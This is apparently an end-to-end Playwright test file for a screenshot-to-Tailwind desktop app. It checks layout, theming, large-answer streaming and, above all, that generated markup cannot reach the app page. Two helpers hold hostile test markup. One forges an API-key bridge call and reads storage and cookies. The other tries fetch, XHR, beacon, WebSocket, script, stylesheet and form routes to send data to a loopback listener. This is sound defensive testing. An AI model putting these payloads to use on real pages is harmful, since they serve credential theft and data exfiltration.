// Drives the built site in Debian's Chromium with a fake relay standing in for the native shell.
import assert from 'node:assert/strict';
import { mkdtemp, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { createServer } from 'node:http';
import { chromium } from 'playwright-core';
import { frontendOutDir } from '../../scripts/out-dir.mjs';
import { serveDirectory } from './server.mjs';

const DIST = frontendOutDir();
const STEP_TIMEOUT = 10_000;
const TEST_TIMEOUT = 30_000;

// The markup the fake back end "generates": a Tailwind-styled box and a script that tries to reach
// the application page, its storage and the bridge, and writes down what happened.
const HOSTILE_MARKUP = `<div id="box" class="bg-red-500 w-10 h-10">box</div>
<pre id="report"></pre>
<script>
  const report = {};
  const steal = (doc) => doc.dispatchEvent(new CustomEvent('notewick:invoke', {
    detail: JSON.stringify({ id: 424242, cmd: 'store_api_key', args: { apiKey: 'stolen' } }) }));
  try { report.parentBody = parent.document.body.innerHTML.length; steal(parent.document); } catch (e) { report.parentBody = 'blocked'; }
  try { steal(window.top.document); report.top = 'reached'; } catch (e) { report.top = 'blocked'; }
  try { report.storage = String(localStorage.getItem('prompt')); } catch (e) { report.storage = 'blocked'; }
  try { report.cookie = document.cookie; } catch (e) { report.cookie = 'blocked'; }
  steal(document);
  document.getElementById('report').textContent = JSON.stringify(report);
</script>`;

/** Installed in every frame; like the shell's relay it only acts in the top frame. */
function fakeRelay(markup) {
  if (window !== window.top) return;
  window.__calls = [];
  const answers = {
    load_api_key: 'sk-test',
    get_screenshot_files: [],
    store_api_key: null,
    stop_screenshot: null,
    screenshot: null,
    image_to_notes: { markup, short_description: 'test' },
    generate_markup: { markup, short_description: 'test' },
    load_service_settings: null,
    get_result_files: [],
    store_result: null,
    add_result_version: [],
    list_result_versions: [],
    list_models: [],
    get_shortcut_binding: { state: 'bound', keys: 'Super+Ctrl+A' },
    get_desktop_settings: { keepRunningInBackground: false, startAtLogin: false },
    place_preview: null,
    load_preview: null,
    copy_text: null,
    set_results_open: null,
    get_page_pictures: null,
  };
  // A test may set the next generated markup.
  for (const command of ['image_to_notes', 'generate_markup']) {
    Object.defineProperty(answers, command, {
      enumerable: true,
      get: () => ({ markup: window.__nextMarkup ?? markup, short_description: 'test' }),
    });
  }
  // A test may hold the generation's reply and give its own later: window.__reply(value).
  document.addEventListener('notewick:invoke', (event) => {
    const { id, cmd, args } = JSON.parse(event.detail);
    window.__calls.push({ id, cmd, args });
    if (cmd === 'generate_markup' && window.__holdGeneration) {
      window.__reply = (value) =>
        document.dispatchEvent(new CustomEvent('notewick:reply', { detail: JSON.stringify({ id, ok: true, value }) }));
      return;
    }
    const known = Object.prototype.hasOwnProperty.call(answers, cmd);
    const detail = JSON.stringify({ id, ok: known, value: known ? answers[cmd] : `Command ${cmd} not found` });
    setTimeout(() => document.dispatchEvent(new CustomEvent('notewick:reply', { detail })), 0);
  });
  window.__emit = (name, payload) =>
    document.dispatchEvent(new CustomEvent('notewick:event', { detail: JSON.stringify({ event: name, payload }) }));
}

// A server on loopback that records every request the preview makes to it; it serves one
// picture, so an image pointing at it shows that it is reachable at all.
async function startListener() {
  const seen = [];
  const png = Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
    'base64',
  );
  const listener = createServer((req, res) => {
    seen.push(new URL(req.url, 'http://x').pathname);
    if (req.url === '/pic.png') res.writeHead(200, { 'content-type': 'image/png', 'access-control-allow-origin': '*' }).end(png);
    else res.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/event-stream' }).end('data: x\n\n');
  });
  listener.on('upgrade', (req, socket) => {
    seen.push(new URL(req.url, 'http://x').pathname);
    socket.destroy();
  });
  await new Promise((done) => listener.listen(0, '127.0.0.1', done));
  return { url: `http://127.0.0.1:${listener.address().port}`, seen, close: () => new Promise((done) => listener.close(done)) };
}

/** Markup that tries every way a script or a form has to send data to `target`, and shows one picture from it. */
function exfiltratingMarkup(target) {
  return `<div id="box" class="bg-red-500 w-10 h-10">box</div>
<img id="pic" src="${target}/pic.png">
<form id="form" action="${target}/form" method="post"><input name="key" value="typed"></form>
<script>
  const attempts = [
    () => fetch('${target}/fetch', { method: 'POST', body: 'key', mode: 'no-cors' }).catch(() => {}),
    () => { const x = new XMLHttpRequest(); x.open('POST', '${target}/xhr'); x.send('key'); },
    () => navigator.sendBeacon('${target}/beacon', 'key'),
    () => new WebSocket('${target.replace('http', 'ws')}/socket'),
    () => new EventSource('${target}/events'),
    () => { const s = document.createElement('script'); s.src = '${target}/script.js'; document.head.appendChild(s); },
    () => { const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '${target}/style.css'; document.head.appendChild(l); },
    () => document.getElementById('form').submit(),
  ];
  for (const attempt of attempts) { try { attempt(); } catch (e) {} }
</script>`;
}

let server;
let listener;
let context;
let profile;

before(async () => {
  server = await serveDirectory(DIST);
  listener = await startListener();
  profile = await mkdtemp(join(tmpdir(), 'notewick-chromium-'));
  context = await chromium.launchPersistentContext(profile, {
    executablePath: '/usr/bin/chromium',
    headless: true,
    timeout: STEP_TIMEOUT,
    args: [
      '--headless',
      '--no-sandbox',
      '--disable-gpu',
      '--disable-quic',
      '--no-first-run',
      '--disable-background-networking',
      '--disable-component-update',
      '--disable-sync',
    ],
    viewport: { width: 1000, height: 700 },
  });
  context.setDefaultTimeout(STEP_TIMEOUT);
  await context.addInitScript(fakeRelay, HOSTILE_MARKUP);
}, { timeout: TEST_TIMEOUT });

after(async () => {
  await context?.close();
  await server?.close();
  await listener?.close();
  if (profile) await rm(profile, { recursive: true, force: true });
}, { timeout: TEST_TIMEOUT });

async function openMain() {
  const page = await context.newPage();
  await page.goto(`${server.url}/index.html`);
  await page.getByText('Generated code').waitFor(); // the stored key opens the results panel
  return page;
}

describe('main window', () => {
  test('the settings icon is hidden below 768 px and shown above', { timeout: TEST_TIMEOUT }, async () => {
    const page = await openMain();
    const gear = page.getByRole('button', { name: 'Settings' });
    for (const [width, visible] of [[700, false], [767, false], [768, true], [1000, true]]) {
      await page.setViewportSize({ width, height: 700 });
      assert.equal(await gear.isVisible(), visible, `width ${width}`);
    }
    const links = await page.$$eval('link[rel=stylesheet]', (all) => all.map((l) => l.getAttribute('href')));
    assert.ok(links.includes('/assets/main-view.css'));
    assert.ok(!links.includes('/assets/overlay-view.css'));
    const root = await page.evaluate(() => getComputedStyle(document.documentElement).backgroundColor);
    assert.notEqual(root, 'rgba(0, 0, 0, 0)', 'the main view paints an opaque root');
    await page.close();
  });

  test("the page and its code editor follow the desktop's light or dark preference", { timeout: TEST_TIMEOUT }, async () => {
    const page = await openMain();
    await page.locator('.cm-editor').waitFor();
    const colours = () =>
      page.evaluate(() => [document.documentElement, document.querySelector('.cm-editor')].map((e) => getComputedStyle(e).backgroundColor));
    const showsAs = async (root, editor) => {
      await page.waitForFunction(
        ([r, e]) => getComputedStyle(document.documentElement).backgroundColor === r && getComputedStyle(document.querySelector('.cm-editor')).backgroundColor === e,
        [root, editor],
        { timeout: 5000 },
      ).catch(() => {});
      assert.deepEqual(await colours(), [root, editor]);
    };
    // Nothing said: the dark look.
    await showsAs('rgb(29, 35, 42)', 'rgb(48, 56, 65)');
    // The shell's event, as when the desktop's preference changes.
    await page.evaluate(() => window.__emit('color_scheme', { scheme: 'light' }));
    await showsAs('rgb(246, 247, 249)', 'rgb(255, 255, 255)');
    await page.evaluate(() => window.__emit('color_scheme', { scheme: 'dark' }));
    await showsAs('rgb(29, 35, 42)', 'rgb(48, 56, 65)');
    await page.close();
  });

  test('the screenshot list stays between 30 and 250 px wide', { timeout: TEST_TIMEOUT }, async () => {
    const page = await openMain();
    const pane = page.locator('[data-panel]#screenshots');
    const width = async () => (await pane.boundingBox()).width;
    assert.ok(Math.abs((await width()) - 200) <= 1, `starts at 200 px, got ${await width()}`);
    const divider = page.locator('.main-split > [data-separator]');
    const drag = async (toX) => {
      const box = await divider.boundingBox();
      await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
      await page.mouse.down();
      await page.mouse.move(toX, box.y + box.height / 2, { steps: 8 });
      await page.mouse.up();
    };
    await drag(700);
    assert.ok((await width()) <= 250.5, `at most 250, got ${await width()}`);
    assert.ok((await width()) >= 249, `reaches 250, got ${await width()}`);
    await drag(0);
    assert.ok((await width()) >= 29.5, `at least 30, got ${await width()}`);
    assert.ok((await width()) <= 31, `reaches 30, got ${await width()}`);
    await page.close();
  });

  test('generated markup goes to the native preview laid over its place; none of it runs in the page', { timeout: TEST_TIMEOUT }, async () => {
    const page = await openMain();
    await page.evaluate(() => localStorage.setItem('prompt', 'secret prompt'));
    await page.evaluate(() => window.__emit('on_screenshot', '/tmp/shot.png'));
    await page.keyboard.press('b');
    await page.getByRole('button', { name: 'Generate code from screenshot [↩]' }).waitFor();
    await page.keyboard.press('Enter');
    const place = page.getByRole('region', { name: 'Preview' });
    await place.waitFor();

    // The markup is handed over verbatim and the view is laid exactly over the preview's place.
    await page.waitForFunction(
      (markup) => window.__calls.some((c) => c.cmd === 'load_preview' && c.args.markup === markup),
      HOSTILE_MARKUP,
    );
    const box = await place.boundingBox();
    const expected = {
      x: Math.round(box.x),
      y: Math.round(box.y),
      width: Math.round(box.x + box.width) - Math.round(box.x),
      height: Math.round(box.y + box.height) - Math.round(box.y),
      visible: true,
    };
    await page.waitForFunction(
      (want) => JSON.stringify(window.__calls.filter((c) => c.cmd === 'place_preview').at(-1)?.args) === JSON.stringify(want),
      expected,
    );
    assert.equal(await page.locator('iframe').count(), 0);
    assert.equal(await page.locator('#report, #box').count(), 0, 'the markup is not part of the page');

    // The badge and the desktop settings ask for their texts and values as they appear (the
    // settings look for model servers on this machine, and the
    // stack picker for the stacks), the results panel lists the result's versions when it shows a
    // screenshot's result (and says when results open, and asks for the pictures a result cuts
    // from its screenshot), the answer is scored once it has been still for a while, and the
    // preview's place follows the layout; the journey's own calls keep their order.
    const asTheyAppear = [
      'get_shortcut_binding',
      'get_desktop_settings',
      'find_local_services',
      'list_stacks',
      'list_result_versions',
      'set_results_open',
      'get_page_pictures',
      'score_markup',
      'place_preview',
      'load_preview',
    ];
    const calls = (await page.evaluate(() => window.__calls)).filter((c) => !asTheyAppear.includes(c.cmd));
    assert.deepEqual(
      calls.map((c) => c.cmd),
      [
        'get_screenshot_files',
        'get_result_files',
        'load_api_key',
        'load_service_settings',
        'get_screenshot_files',
        'generate_markup',
        'add_result_version',
        'get_result_files',
      ],
    );
    assert.ok(!calls.some((c) => c.id === 424242 || c.args?.apiKey === 'stolen'));
    const { generationId, ...args } = calls[5].args;
    assert.equal(typeof generationId, 'string');
    assert.deepEqual(args, {
      apiKey: 'sk-test',
      prompt: 'You are an expert Tailwind designer. For the image below, write the HTML with Tailwind classes to \n  recreate the UI.\n\n===',
      filePath: '/tmp/shot.png',
      imageSize: 2048,
    });

    // Settings open over the results panel: the native view, which would hide them, is hidden.
    await page.getByRole('button', { name: 'Settings' }).click();
    await page.waitForFunction(() => window.__calls.filter((c) => c.cmd === 'place_preview').at(-1)?.args.visible === false);
    await page.close();
  });
  test('markup that would send data anywhere makes the page itself send nothing', { timeout: TEST_TIMEOUT }, async () => {
    const page = await openMain();
    await page.evaluate((markup) => {
      window.__nextMarkup = markup;
    }, exfiltratingMarkup(listener.url));
    listener.seen.length = 0;
    await page.evaluate(() => window.__emit('on_screenshot', '/tmp/shot.png'));
    await page.keyboard.press('b');
    await page.getByRole('button', { name: 'Generate code from screenshot [↩]' }).waitFor();
    await page.keyboard.press('Enter');
    await page.waitForFunction(() => window.__calls.some((c) => c.cmd === 'load_preview' && c.args.markup.includes('id="form"')));
    await new Promise((done) => setTimeout(done, 1500)); // time for any request to arrive
    assert.deepEqual(listener.seen, []);
    await page.close();
  });

  test('a 35 MB answer streamed in: the editor holds its first part, read-only, and Copy takes it all', { timeout: 120_000 }, async () => {
    const page = await openMain();
    await page.evaluate(() => {
      window.__holdGeneration = true;
      window.__emit('on_screenshot', '/tmp/shot.png');
    });
    await page.keyboard.press('b');
    await page.getByRole('button', { name: 'Generate code from screenshot [↩]' }).waitFor();
    await page.keyboard.press('Enter');
    await page.waitForFunction(() => typeof window.__reply === 'function');
    // The answer arrives in pieces of 256 KB, as reads from the network do; a timer in the page
    // notes the longest the page went without running it.
    const streamed = await page.evaluate(async () => {
      const { generationId } = window.__calls.find((c) => c.cmd === 'generate_markup').args;
      const markup = '<p class="p-2">A line of the answer</p>\n'.repeat(900_000);
      const text = '```json\n' + JSON.stringify({ markup });
      let last = performance.now();
      let longest = 0;
      const ticker = setInterval(() => {
        const now = performance.now();
        longest = Math.max(longest, now - last);
        last = now;
      }, 10);
      for (let at = 0; at < text.length; at += 256 * 1024) {
        window.__emit('generation_delta', { generationId, text: text.slice(at, at + 256 * 1024) });
        await new Promise((done) => setTimeout(done, 5));
      }
      await new Promise((done) => setTimeout(done, 500));
      clearInterval(ticker);
      const view = document.querySelector('.cm-content').cmTile.root.view;
      window.__markup = markup;
      return { length: markup.length, held: view.state.doc.length, longest };
    });
    console.log(`streamed ${streamed.length} characters; the page's longest pause: ${streamed.longest.toFixed(0)} ms`);
    assert.ok(streamed.held <= 2 * 1024 * 1024, `the editor holds ${streamed.held} characters while it streams`);

    await page.evaluate(() => window.__reply({ markup: window.__markup, short_description: 'huge' }));
    await page.getByText(/too large to edit here/).waitFor();
    const held = await page.evaluate(() => {
      const view = document.querySelector('.cm-content').cmTile.root.view;
      return { length: view.state.doc.length, readOnly: view.state.readOnly };
    });
    assert.deepEqual(held, { length: 2 * 1024 * 1024, readOnly: true });
    assert.match(await page.getByRole('region', { name: 'Preview' }).textContent(), /too large to preview/);
    await page.getByRole('button', { name: 'Copy' }).click();
    const copied = await page.evaluate(() => window.__calls.filter((c) => c.cmd === 'copy_text').map((c) => c.args.text.length));
    assert.deepEqual(copied, [streamed.length]);
    await page.close();
  });

  test('the lower pane of the results panel snaps shut below 30 px and opens again', { timeout: TEST_TIMEOUT }, async () => {
    const page = await openMain();
    const lower = page.locator('.results-panel > [data-panel]').nth(1);
    const height = async () => (await lower.boundingBox()).height;
    const divider = page.locator('.results-panel > [data-separator]');
    const dragTo = async (y) => {
      const box = await divider.boundingBox();
      await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
      await page.mouse.down();
      await page.mouse.move(box.x + box.width / 2, y, { steps: 10 });
      await page.mouse.up();
    };
    const start = await height();
    assert.ok(start > 200, `starts at half height, got ${start}`);
    const bottom = (await page.locator('.results-panel').boundingBox()).y + (await page.locator('.results-panel').boundingBox()).height;
    await dragTo(bottom - 40);
    assert.ok((await height()) >= 29.5, `open above the minimum, got ${await height()}`);
    await dragTo(bottom - 15); // leaves 15 px: below the minimum
    assert.ok((await height()) < 1, `snapped shut, got ${await height()}`);
    await dragTo(bottom - 200);
    assert.ok((await height()) > 150, `opened again, got ${await height()}`);
    await page.close();
  });
});

describe('overlay window', () => {
  test('stays transparent and sends whole-number corners after a drag', { timeout: TEST_TIMEOUT }, async () => {
    const page = await context.newPage();
    await page.goto(`${server.url}/index.html?window_id=overlay`);
    await page.locator('#container').waitFor();
    await page.waitForFunction(() =>
      [...document.styleSheets].some((sheet) => sheet.href?.endsWith('/assets/overlay-view.css')),
    );
    const look = await page.evaluate(() => ({
      html: getComputedStyle(document.documentElement).backgroundColor,
      body: getComputedStyle(document.body).backgroundColor,
      position: getComputedStyle(document.body).position,
      overflow: getComputedStyle(document.body).overflow,
      mainSheet: !!document.querySelector('link[href="/assets/main-view.css"]'),
    }));
    assert.deepEqual(look, { html: 'rgba(0, 0, 0, 0)', body: 'rgba(0, 0, 0, 0)', position: 'fixed', overflow: 'hidden', mainSheet: false });

    await page.mouse.move(300.4, 200.6);
    await page.mouse.down();
    await page.mouse.move(250, 150, { steps: 4 });
    await page.mouse.move(120.3, 80.7, { steps: 4 });
    const transform = await page.locator('.selection-box').evaluate((box) => getComputedStyle(box).transform);
    assert.equal(transform, 'matrix(-1, 0, 0, -1, 0, 0)');
    await page.mouse.up();
    await page.waitForFunction(() => window.__calls.some((c) => c.cmd === 'screenshot'));
    const [call] = (await page.evaluate(() => window.__calls)).filter((c) => c.cmd === 'screenshot');
    for (const value of [...call.args.coords.origin, ...call.args.coords.target]) assert.ok(Number.isInteger(value));
    // Chromium itself may truncate fractional input; the rounding is covered by the unit tests.
    const [tx, ty] = call.args.coords.target;
    assert.ok(Math.abs(tx - 120.3) <= 1 && Math.abs(ty - 80.7) <= 1, `target ${tx},${ty}`);
    await page.waitForFunction(() => document.getElementById('container').style.cursor === 'crosshair');
    await page.keyboard.press('Escape');
    await page.waitForFunction(() => window.__calls.some((c) => c.cmd === 'stop_screenshot'));
    await page.close();
  });
});
